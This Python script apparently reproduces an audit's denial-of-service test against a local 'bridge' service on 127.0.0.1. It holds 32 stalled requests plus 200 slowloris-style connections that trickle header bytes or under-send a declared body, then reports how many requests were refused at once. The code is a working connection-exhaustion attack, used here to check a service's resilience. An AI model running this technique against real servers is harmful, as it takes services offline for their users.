"""Occupies a client's bridge as the audit did: 32 concurrent /103/ requests
(each waits for a reply that never comes) and 200 slow connections (190
trickling their headers a byte a second, 10 declaring a 100,000-byte body and
sending 10 bytes), reopened as the bridge drops them, for a given time; then
it lets go of every connection.

usage: bridge_attack.py PORT SECONDS
"""
import socket
import sys
import threading
import time

ORIGIN = "Origin: http://localhost:8080\r\n"


def connect(port):
    connection = socket.create_connection(("127.0.0.1", port), timeout=60)
    connection.setblocking(False)
    return connection


def waiting_request(port, seconds, refused_at_once):
    started = time.monotonic()
    with socket.create_connection(("127.0.0.1", port), timeout=seconds) as connection:
        connection.sendall(f"POST /103/ HTTP/1.1\r\nHost: 127.0.0.1:{port}\r\n{ORIGIN}"
                           "Content-Length: 1\r\n\r\nu".encode())
        try:
            answer = connection.recv(64)
        except OSError:
            return  # still waiting when the attack ends
        if answer.startswith(b"HTTP/1.1 418") and time.monotonic() - started < 1.0:
            refused_at_once.append(1)


class SlowConnection:
    def __init__(self, port, declares_body):
        self.port = port
        self.declares_body = declares_body
        self.socket = None

    def step(self):
        """Sends the next byte; reopens the connection when the bridge closed it."""
        try:
            if self.socket is None:
                self.socket = connect(self.port)
                start = f"POST /104/ HTTP/1.1\r\nHost: 127.0.0.1:{self.port}\r\n{ORIGIN}"
                if self.declares_body:
                    start += "Content-Length: 100000\r\n\r\n0123456789"
                self.socket.send(start.encode())
                return
            if self.socket.recv(1024, socket.MSG_PEEK | socket.MSG_DONTWAIT) == b"":
                raise ConnectionError("closed by the bridge")
        except BlockingIOError:
            if not self.declares_body:
                self.socket.send(b"X")
        except OSError:
            self.close()

    def close(self):
        if self.socket is not None:
            self.socket.close()
            self.socket = None


def main():
    port = int(sys.argv[1])
    seconds = float(sys.argv[2])
    refused_at_once = []
    waiting = [threading.Thread(target=waiting_request, args=(port, seconds, refused_at_once), daemon=True)
               for _ in range(32)]
    for thread in waiting:
        thread.start()
    time.sleep(0.5)
    slow = [SlowConnection(port, declares_body=(i < 10)) for i in range(200)]
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        for connection in slow:
            connection.step()
        time.sleep(1.0)
    for connection in slow:
        connection.close()
    print(f"{len(refused_at_once)} of 32 waiting requests refused at once")


main()
